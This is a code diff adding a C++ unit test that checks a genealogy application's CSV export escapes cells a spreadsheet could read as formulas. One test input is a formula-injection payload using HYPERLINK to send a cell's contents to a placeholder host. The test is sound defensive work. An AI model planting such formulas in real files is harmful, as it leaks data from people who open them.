@@ -29,4 +29,33 @@ TEST(PersonTable, OneQuotedRowPerPersonBehindAHeader) {
                    "4,2,张武,1,张德明,,,,,,,,,,\r\n"));
 }
 
+// A name such as =HYPERLINK(...) once ran as a live link in a spreadsheet.
+TEST(PersonTable, ACellAFormulaCouldStartIsWrittenAsText) {
+    const struct {
+        const char* text;
+        const char* cell;
+    } cases[] = {
+        {"=HYPERLINK(\"http://x?y=\"&A1,\"click\")",
+         "\"'=HYPERLINK(\"\"http://x?y=\"\"&A1,\"\"click\"\")\""},
+        {"=4+4", "'=4+4"},
+        {"+1", "'+1"},
+        {"-2", "'-2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"\t甲", "'\t甲"},
+        {"\r乙", "\"'\r乙\""},
+        {"张=三", "张=三"},
+        {"'丙", "'丙"},
+    };
+    for (const auto& c : cases) {
+        GenealogyContent content = ContentOf({{1, c.text, 1}});
+        content.records[1].burial = Cp(c.text);
+        const std::optional<QByteArray> table = PersonTableCsv(content, WesternDigitsDate);
+        ASSERT_TRUE(table) << c.text;
+        const QByteArray cell(c.cell);
+        EXPECT_TRUE(table->endsWith("\r\n1,1," + cell + ",,,,,,,," + cell + ",,,,\r\n"))
+            << c.text << "\n"
+            << table->data();
+    }
+}
+
 } // namespace
